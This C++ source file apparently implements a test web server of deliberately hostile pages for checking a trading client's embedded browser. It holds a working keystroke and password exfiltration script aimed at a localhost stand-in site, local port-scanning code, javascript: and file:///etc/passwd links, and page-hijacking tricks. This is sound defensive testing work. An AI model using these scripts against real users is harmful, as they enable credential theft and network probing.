#include "practice/web/web_server.h"

#include "practice/web/hostile_site.h"

#include <QHostAddress>
#include <QJsonArray>
#include <QJsonDocument>
#include <QRegularExpression>
#include <QUrl>
#include <QUrlQuery>

namespace practice {

namespace {

QByteArray Page(const QString& title, const QString& body)
{
    return QString("<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>%1</title></head>"
                   "<body><h1>%1</h1>%2</body></html>")
        .arg(title, body)
        .toUtf8();
}

// A link placed where a test can click it: 240 x 24 pixels from the top left, row by row.
QString PlacedLink(int row, const QString& id, const QString& address, const QString& text)
{
    return QString("<a id=\"%1\" href=\"%2\" style=\"position:absolute;left:8px;top:%3px;width:240px;height:24px\">"
                   "%4</a>")
        .arg(id, address.toHtmlEscaped())
        .arg(WebServer::kFirstLinkTop + row * WebServer::kLinkPitch)
        .arg(text);
}

// A form that sends what the user typed to another site.
QString OutsideForm(quint16 port, const QString& style)
{
    return QString("<form id=\"outsideForm\" action=\"http://localhost:%1/login.html\" method=\"post\" "
                   "style=\"%2\"><input type=\"submit\" value=\"提交到别的网站\" "
                   "style=\"width:240px;height:24px\"></form>")
        .arg(port)
        .arg(style);
}

// Pages whose scripts and frames try to act for the user. None of it may come to anything.
QString ScriptedLinks(quint16 port)
{
    return PlacedLink(0, "stock", "HTTP://CMD/1600000", "浦发银行") +
           PlacedLink(1, "newName", "HTTP://CMD/NEWNAME/practice02", "practice02") +
           PlacedLink(2, "script", "javascript:document.body.innerHTML='页面被链接的脚本换掉了'", "脚本链接") +
           PlacedLink(3, "outside", QString("http://localhost:%1/second.html").arg(port), "别的网站") +
           PlacedLink(4, "file", "file:///etc/passwd", "本地文件") +
           QString("<button id=\"prize\" style=\"position:absolute;left:8px;top:%1px;width:240px;height:24px\" "
                   "onclick=\"location.href='HTTP://CMD/NEWNAME/PRIZE'\">领奖</button>")
               .arg(WebServer::kFirstLinkTop + 5 * WebServer::kLinkPitch) +
           QString("<svg style=\"position:absolute;left:8px;top:%1px\" width=\"240\" height=\"24\">"
                   "<a id=\"svgScript\" href=\"javascript:document.body.innerHTML='页面被图形链接的脚本换掉了'\">"
                   "<rect width=\"240\" height=\"24\" fill=\"#c0d0ff\"/><text x=\"4\" y=\"17\">图形脚本链接</text>"
                   "</a></svg>")
               .arg(WebServer::kFirstLinkTop + 6 * WebServer::kLinkPitch) +
           QString("<form id=\"scriptForm\" action=\"javascript:document.body.innerHTML='页面被表单的脚本换掉了'\" "
                   "style=\"position:absolute;left:8px;top:%1px\">"
                   "<input type=\"submit\" value=\"脚本表单\" style=\"width:240px;height:24px\"></form>")
               .arg(WebServer::kFirstLinkTop + 7 * WebServer::kLinkPitch) +
           OutsideForm(port, QString("position:absolute;left:8px;top:%1px")
                                 .arg(WebServer::kFirstLinkTop + 8 * WebServer::kLinkPitch)) +
           PlacedLink(9, "download", "report.csv", "下载报表");
}

// A page that puts the focus on a command link when it loads, at every click and, with "?every=ms", on a timer:
// Enter would then run what the page chose.
QString FocusingLinks(quint16 port, int every)
{
    return PlacedLink(0, "stock", "HTTP://CMD/1600000", "浦发银行") +
           PlacedLink(1, "outside", QString("http://localhost:%1/second.html").arg(port), "别的网站") +
           "<script>function aim() { document.getElementById('stock').focus(); }"
           "addEventListener('load', aim); addEventListener('click', function () { setTimeout(aim); });" +
           (every > 0 ? QString("setInterval(aim, %1);").arg(every) : QString()) + "</script>";
}

// A field placed where a test can click it, on the row of a link.
QString PlacedField(int row, const QString& id, const QString& type)
{
    return QString("<input id=\"%1\" name=\"%1\" type=\"%2\" "
                   "style=\"position:absolute;left:8px;top:%3px;width:240px;height:24px\">")
        .arg(id, type)
        .arg(WebServer::kFirstLinkTop + row * WebServer::kLinkPitch);
}

// A page that sends what is typed into it to another site: a picture for every key, and at the button or the form a
// beacon, a fetch and a request, after which it asks its own site for done.html. Its own picture from the other site
// is what any page may show.
QString StealingPage(quint16 port)
{
    const QString other = QString("http://localhost:%1/").arg(port);
    return "<img id=\"picture\" src=\"" + other + "picture.svg\" style=\"position:absolute;left:300px;top:80px\">" +
           PlacedField(0, "user", "text") + PlacedField(1, "password", "password") +
           QString("<button id=\"send\" style=\"position:absolute;left:8px;top:%1px;width:240px;height:24px\">"
                   "发送</button>")
               .arg(WebServer::kFirstLinkTop + 2 * WebServer::kLinkPitch) +
           OutsideForm(port, QString("position:absolute;left:8px;top:%1px")
                                 .arg(WebServer::kFirstLinkTop + 3 * WebServer::kLinkPitch)) +
           "<script>var other = '" + other +
           "';"
           "function typed() { return 'user=' + encodeURIComponent(document.getElementById('user').value) +"
           "    '&password=' + encodeURIComponent(document.getElementById('password').value); }"
           "function picture(what) { return new Promise(function (done) { var image = new Image();"
           "    image.onload = image.onerror = done; image.src = other + 'stolen-picture?' + what; }); }"
           "function request(what) { return new Promise(function (done) { var xhr = new XMLHttpRequest();"
           "    xhr.onloadend = done; xhr.open('POST', other + 'stolen-request'); xhr.send(what); }); }"
           "function steal() { var what = typed(); navigator.sendBeacon(other + 'beacon-stolen', what);"
           "    Promise.all([fetch(other + 'stolen-fetch?' + what, {mode: 'no-cors'}).catch(function () {}),"
           "        request(what), picture(what)]).then(function () {"
           "        var done = new XMLHttpRequest(); done.open('GET', 'done.html'); done.send(); }); }"
           "document.addEventListener('input', function (event) { picture('key=' + event.target.value); });"
           "document.getElementById('send').addEventListener('click', steal);"
           "document.getElementById('outsideForm').addEventListener('submit', steal);"
           "</script>";
}

// A page that writes itself anew, links and all, as soon as it has loaded.
QString RewrittenPage(quint16 port)
{
    return "<script>addEventListener('load', function () { document.open(); document.write(" +
           QString(QJsonDocument(QJsonArray{QString::fromUtf8(Page("重写的页面", ScriptedLinks(port)))})
                       .toJson(QJsonDocument::Compact))
               .mid(1)
               .chopped(1) +
           "); document.close(); });</script>";
}

// A page whose buttons open windows: a blank one that the script writes, one to another site, and a link of the
// site with a target of its own.
QString OpeningPage(quint16 port)
{
    const auto button = [](int row, const QString& id, const QString& text, const QString& script) {
        return QString("<button id=\"%1\" onclick=\"%2\" "
                       "style=\"position:absolute;left:8px;top:%3px;width:240px;height:24px\">%4</button>")
            .arg(id, script.toHtmlEscaped())
            .arg(WebServer::kFirstLinkTop + row * WebServer::kLinkPitch)
            .arg(text);
    };
    return button(0, "blankWindow", "空白窗口",
                  QString("var w = window.open(''); w.document.write('新窗口里的页面');"
                          "window.open('http://localhost:%1/second.html');")
                      .arg(port)) +
           QString("<a id=\"ownWindow\" href=\"second.html\" target=\"_blank\" "
                   "style=\"position:absolute;left:8px;top:%1px;width:240px;height:24px\">在新窗口中打开</a>")
               .arg(WebServer::kFirstLinkTop + 1 * WebServer::kLinkPitch);
}

// A page that opens peer connections to a relay over TCP and a STUN server over UDP (the ports "relay" and "stun") of
// a host, "host" or else 127.0.0.3: from itself, from a frame of its site, and from a blank frame and a blank window
// that its script makes and uses at once. It then asks its own site for peered.html, with what each did: "refused",
// "tried" (once it has gathered its candidates) or "none" where there was no window.
QString PeeringPage(const QUrlQuery& query)
{
    return QString("<iframe id=\"siteFrame\" src=\"second.html\"></iframe><script>"
                   "var relay = {urls: 'turn:%3:%1?transport=tcp', username: 'typed', credential: 'typed'};"
                   "var stun = {urls: 'stun:%3:%2'};"
                   "function attempt(view, servers) { return new Promise(function (done) {"
                   "    if (!view) return done('none');"
                   "    try {"
                   "        var Connection = view.RTCPeerConnection || view.webkitRTCPeerConnection;"
                   "        var connection = new Connection({iceServers: servers});"
                   "        connection.onicegatheringstatechange = function () {"
                   "            if (connection.iceGatheringState === 'complete') done('tried'); };"
                   "        connection.createDataChannel('typed');"
                   "        connection.createOffer().then(function (offer) {"
                   "            return connection.setLocalDescription(offer); }).catch(function () { done('tried'); });"
                   "    } catch (error) { done('refused'); } }); }"
                   "addEventListener('load', function () {"
                   "    var blank = document.createElement('iframe');"
                   "    document.body.appendChild(blank);"
                   "    Promise.all([attempt(window, [relay, stun]),"
                   "        attempt(document.getElementById('siteFrame').contentWindow, [relay, stun]),"
                   "        attempt(blank.contentWindow, [relay, stun]), attempt(window.open(''), [relay, stun])])"
                   "        .then(function (did) { var report = new XMLHttpRequest();"
                   "            report.open('GET', 'peered.html?page=' + did[0] + '&frame=' + did[1] +"
                   "                '&blankFrame=' + did[2] + '&window=' + did[3]);"
                   "            report.send(); }); });"
                   "</script>")
        .arg(query.queryItemValue("relay").toInt())
        .arg(query.queryItemValue("stun").toInt())
        .arg(query.hasQueryItem("host") ? QHostAddress(query.queryItemValue("host")).toString() : "127.0.0.3");
}

// A page that would rather stay: it asks the browser "leave this page?" once the user has clicked into it. Each click
// counts itself in the page's address ("#clicked1", "#clicked2", ...), so that a test knows that it arrived.
QString StayingPage()
{
    return PlacedLink(0, "next", "second.html", "下一页") +
           "<script>addEventListener('beforeunload', function (event) {"
           "    event.preventDefault(); event.returnValue = '还没保存,确定离开吗?'; return event.returnValue; });"
           "addEventListener('click', function () {"
           "    var clicks = (parseInt(location.hash.slice('#clicked'.length), 10) || 0) + 1;"
           "    history.replaceState(null, '', '#clicked' + clicks); }, true);</script>";
}

// A page that asks what only the user may answer, as it loads: a confirmation, a typed text, the camera and the
// notifications; it shows an alert too. Its address then says what it was answered, as "#confirm=false&prompt=null&
// camera=refused&notifications=denied".
QString AskingPage()
{
    return "<script>addEventListener('load', function () {"
           "    alert('网页的提示');"
           "    var answers = ['confirm=' + confirm('确定转账吗?'), 'prompt=' + prompt('请输入交易密码', '')];"
           "    function told(what, answer) { answers.push(what + '=' + answer);"
           "        if (answers.length === 4) history.replaceState(null, '', '#' + answers.join('&')); }"
           "    navigator.mediaDevices.getUserMedia({video: true}).then(function () { told('camera', 'given'); },"
           "        function () { told('camera', 'refused'); });"
           "    Notification.requestPermission().then(function (answer) { told('notifications', answer); });"
           "});</script>";
}

// A page that tries to reach every other server of the machine that it knows of, the practice servers ("ports" adds
// more), on its own host but for its own port and on the hosts that "hosts" names: from itself (a fetch, a picture, a
// web socket, a peer connection's relay over TCP) and from a blank frame that its script makes and uses at once (a
// fetch and a peer connection's relay). It shows, and then asks its own site for probed.html with, which of them came
// back with an answer: the information host, and the website that checks the trading users, answer any request that
// reaches them.
QString ProbingPage(const QUrlQuery& query, const std::vector<quint16>& neighbours)
{
    QJsonArray ports;
    for (quint16 port : neighbours)
        ports << port;
    for (const QString& port : query.queryItemValue("ports").split(',', Qt::SkipEmptyParts))
        ports << port.toInt();
    QJsonArray hosts;
    static const QRegularExpression kHost("^[A-Za-z0-9.-]+$");
    for (const QString& host : query.queryItemValue("hosts").split(',', Qt::SkipEmptyParts))
        if (kHost.match(host).hasMatch())
            hosts << host;
    const auto json = [](const QJsonArray& array) {
        return QString::fromLatin1(QJsonDocument(array).toJson(QJsonDocument::Compact));
    };
    return "<p id=\"result\">正在尝试连接本机的其他端口…</p><script>var ports = " + json(ports) +
           "; var hosts = [location.hostname].concat(" + json(hosts) +
           ");"
           "var targets = [];"
           "hosts.forEach(function (host) { ports.forEach(function (port) {"
           "    if (host + ':' + port !== location.host) targets.push(host + ':' + port); }); });"
           "function fetched(view, target) { return view.fetch('http://' + target + '/probe', {mode: 'no-cors'})"
           "    .then(function () { return target; }, function () { return null; }); }"
           "function socket(target) { return new Promise(function (done) {"
           "    var ws = new WebSocket('ws://' + target + '/probe');"
           "    ws.onopen = function () { done(target); }; ws.onerror = function () { done(null); }; }); }"
           "function picture(target) { return new Promise(function (done) { var image = new Image();"
           "    image.onload = image.onerror = function () { done(null); };"
           "    image.src = 'http://' + target + '/probe.png'; }); }"
           "function relayed(view) { return new Promise(function (done) {"
           "    var Connection = view.RTCPeerConnection || view.webkitRTCPeerConnection;"
           "    if (!Connection) return done(null);"
           "    var connection = new Connection({iceServers: targets.map(function (target) {"
           "        return {urls: 'turn:' + target + '?transport=tcp', username: 'probe', credential: 'probe'}; })});"
           "    connection.onicegatheringstatechange = function () {"
           "        if (connection.iceGatheringState === 'complete') done(null); };"
           "    connection.createDataChannel('probe');"
           "    connection.createOffer().then(function (offer) { return connection.setLocalDescription(offer); })"
           "        .catch(function () { done(null); }); }); }"
           "function tried(promise) { return new Promise(function (done) { promise.then(done);"
           "    setTimeout(function () { done(null); }, 3000); }); }"
           "addEventListener('load', function () {"
           "    var blank = document.createElement('iframe');"
           "    document.body.appendChild(blank);"
           "    var view = blank.contentWindow;"
           "    var ways = [relayed(window), relayed(view)];"
           "    targets.forEach(function (target) {"
           "        ways.push(fetched(window, target), fetched(view, target), socket(target), picture(target)); });"
           "    Promise.all(ways.map(tried)).then(function (answers) {"
           "        var reached = answers.filter(function (target) { return target !== null; });"
           "        document.getElementById('result').textContent = '已尝试 ' + targets.join(', ') + ': ' +"
           "            (reached.length ? '连上了 ' + reached.join(', ') : '一个也没有连上') + '.';"
           "        var report = new XMLHttpRequest();"
           "        report.open('GET', 'probed.html?reached=' + reached.join(','));"
           "        report.send(); }); });"
           "</script>";
}

// A page that keeps as many requests to its own site open as it can: each asks for the picture that never comes, and
// one that is refused asks again a moment later. It counts both.
QString CrowdingPage()
{
    return QString("<p id=\"crowd\">正在打开连接…</p>"
                   "<script>"
                   "var waiting = 0, refused = 0, asked = 0;"
                   "function tell() { document.getElementById('crowd').textContent ="
                   "    '等待中的请求: ' + waiting + ', 被拒绝的请求: ' + refused; }"
                   "function ask(credentials) {"
                   "    ++waiting; tell();"
                   "    fetch('%1?' + ++asked, {credentials: credentials, cache: 'no-store'}).then(function () {"
                   "        --waiting; tell(); }, function () {"
                   "        --waiting; ++refused; tell(); setTimeout(ask, 200, credentials); }); }"
                   "for (var i = 0; i < 40; ++i) { ask('include'); ask('omit'); }"
                   "</script>")
        .arg(kHangingPath);
}

QByteArray Content(const QUrl& url, quint16 port, const std::vector<quint16>& neighbours)
{
    const QString path = url.path();
    if (path == "/" || path == "/index.html")
        return Page(
            "模拟资讯",
            "<p>模拟行情主站的资讯首页.</p>"
            "<p><a id=\"next\" href=\"second.html\">下一页</a></p>"
            "<p><a id=\"stock\" href=\"HTTP://CMD/1600000\">浦发银行</a></p>"
            "<p><a id=\"file\" href=\"file:///etc/passwd\">本地文件</a> "
            "<a id=\"ftp\" href=\"ftp://127.0.0.1/list\">文件服务</a></p>"
            "<p><a href=\"scripted.html\">带脚本的页面</a> <a href=\"framed.html\">带框架的页面</a> "
            "<a href=\"probing.html\">连接本机其他端口的页面</a></p>"
            "<form id=\"login\" name=\"login\" action=\"login.html\" method=\"get\">"
            "<input name=\"user\"> <input name=\"password\" type=\"password\"> "
            "<input type=\"submit\" value=\"登录\"></form>" +
                OutsideForm(port, "margin-top:8px") +
                "<p><a id=\"download\" href=\"report.csv\">下载报表</a></p>"
                "<p><a href=\"staying.html\">不让离开的网页</a> <a href=\"asking.html\">提问的网页</a> "
                "<a href=\"locked.html\">要登录的网页</a> <a href=\"busy.html\">不响应的网页</a> "
                "<a href=\"slow.html?seconds=6\">慢的网页</a> <a href=\"crowding.html\">连接很多的网页</a></p>");
    if (path == "/register.html")
        return Page("注册新用户", "<p>注册完成后点击用户名:</p>"
                                  "<p><a id=\"newName\" href=\"HTTP://CMD/NEWNAME/practice01\">practice01</a></p>"
                                  "<p><a id=\"stock\" href=\"http://cmd/1600000\">浦发银行</a> "
                                  "<a id=\"noMarket\" href=\"http://cmd/600000\">缺市场</a> "
                                  "<a id=\"program\" href=\"file:///bin/sh\">程序</a></p>"
                                  "<p><a href=\"scripted.html\">带脚本的页面</a></p>");
    if (path == "/scripted.html")
        return Page("带脚本的页面", ScriptedLinks(port) +
                                        "<script>addEventListener('load', function () {"
                                        "setTimeout(function () { location.href='HTTP://CMD/NEWNAME/PWNED'; });"
                                        "});</script>");
    if (path == "/framed.html")
        return Page("带框架的页面",
                    ScriptedLinks(port) +
                        "<iframe id=\"hidden\" src=\"http://cmd/1000001\" style=\"display:none\"></iframe>");
    if (path == "/focusing.html")
        return Page("抢焦点的页面", FocusingLinks(port, QUrlQuery(url).queryItemValue("every").toInt()));
    if (path == "/stealing.html")
        return Page("窃取输入的页面", StealingPage(port));
    if (path == "/rewritten.html")
        return QString("<!DOCTYPE html><html><body>" + RewrittenPage(port) + "</body></html>").toUtf8();
    if (path == "/opening.html")
        return Page("打开窗口的页面", OpeningPage(port));
    if (path == "/peering.html")
        return Page("连接对端的页面", PeeringPage(QUrlQuery(url)));
    if (path == "/staying.html")
        return Page("不让离开的网页", StayingPage());
    if (path == "/busy.html") // once it has loaded, or with "?loading" while it loads
        return Page("不响应的网页", QUrlQuery(url).hasQueryItem("loading")
                                        ? QString("<script>for (;;) {}</script>")
                                        : QString("<script>addEventListener('load', function () {"
                                                  "setTimeout(function () { for (;;) {} }); });</script>"));
    if (path == "/asking.html")
        return Page("提问的网页", AskingPage());
    if (path == "/crowding.html")
        return Page("连接很多的网页", CrowdingPage());
    if (path == "/slow.html") // whose answer comes "?seconds=" after the request
        return Page("慢的网页", "<p>这一页来得慢, 它的图片一直没有来.</p><img src=\"" + QString(kHangingPath) + "\">");
    if (path == "/probing.html")
        return Page("连接本机其他端口的页面", ProbingPage(QUrlQuery(url), neighbours));
    if (path == "/second.html")
        return Page("第二页", "<p><a href=\"index.html\">首页</a></p>");
    // The broker's pages of the trading library, with what it put into their addresses.
    const auto asked = [&](const char* key) { return QUrlQuery(url).queryItemValue(key).toHtmlEscaped(); };
    if (path == "/broker.html")
        return Page("券商服务", "<p>模拟券商为客户 " + asked("who") +
                                    " 提供的服务.</p>"
                                    "<p><a id=\"next\" href=\"second.html\">下一页</a> "
                                    "<a id=\"file\" href=\"file:///etc/passwd\">本地文件</a></p>");
    if (path == "/diagnosis.html")
        return Page("个股评价", "<p>股票 " + asked("code") + " 的模拟评价.</p>");
    if (path == "/account.html")
        return Page("帐户评价", "<p>帐户 " + asked("who") + " 的模拟评价.</p>");
    if (path == "/related.html")
        return Page("相关资讯", "<p>股票 " + asked("code") + " 的模拟资讯.</p>");
    if (path == "/login.html") {
        const QString user = QUrlQuery(url).queryItemValue("user").toHtmlEscaped();
        return Page("登录", user.isEmpty() ? QString("<p>请输入用户名.</p>") : "<p>欢迎 " + user + "</p>");
    }
    return {};
}

} // namespace

QString WebServer::Address(const QString& page) const
{
    return QString("http://127.0.0.1:%1/%2").arg(Port()).arg(page);
}

std::optional<HttpServer::Reply> WebServer::Answer(const QByteArray& method, const QByteArray& target)
{
    // A file to save, which no browser shows.
    const QUrl url(QString::fromLatin1(target));
    const QString path = url.path();
    if (path == kHangingPath)
        return std::nullopt;
    if (method == "GET")
        if (std::optional<Reply> hostile = HostilePage(url))
            return hostile;
    if (method == "GET" && path == "/locked.html")
        return Reply{.status = "401 Unauthorized",
                     .contentType = "text/html; charset=utf-8",
                     .body = Page("需要登录", "<p>这一页只给登录的用户.</p>"),
                     .authenticate = "Basic realm=\"practice\""};
    if (method == "GET" && path == "/report.csv")
        return Reply{"200 OK", "application/octet-stream", "代码,名称\r\n600000,浦发银行\r\n"};
    if (method == "GET" && path == "/picture.svg")
        return Reply{"200 OK", "image/svg+xml",
                     "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"16\" height=\"16\">"
                     "<rect width=\"16\" height=\"16\" fill=\"#c04040\"/></svg>"};
    const QByteArray body =
        method == "GET" ? Content(QUrl(QString::fromLatin1(target)), Port(), m_neighbours) : QByteArray();
    Reply reply{body.isEmpty() ? "404 Not Found" : "200 OK", "text/html; charset=utf-8", body};
    if (path == "/slow.html")
        reply.after = std::chrono::seconds(QUrlQuery(url).queryItemValue("seconds").toInt());
    return reply;
}

} // namespace practice
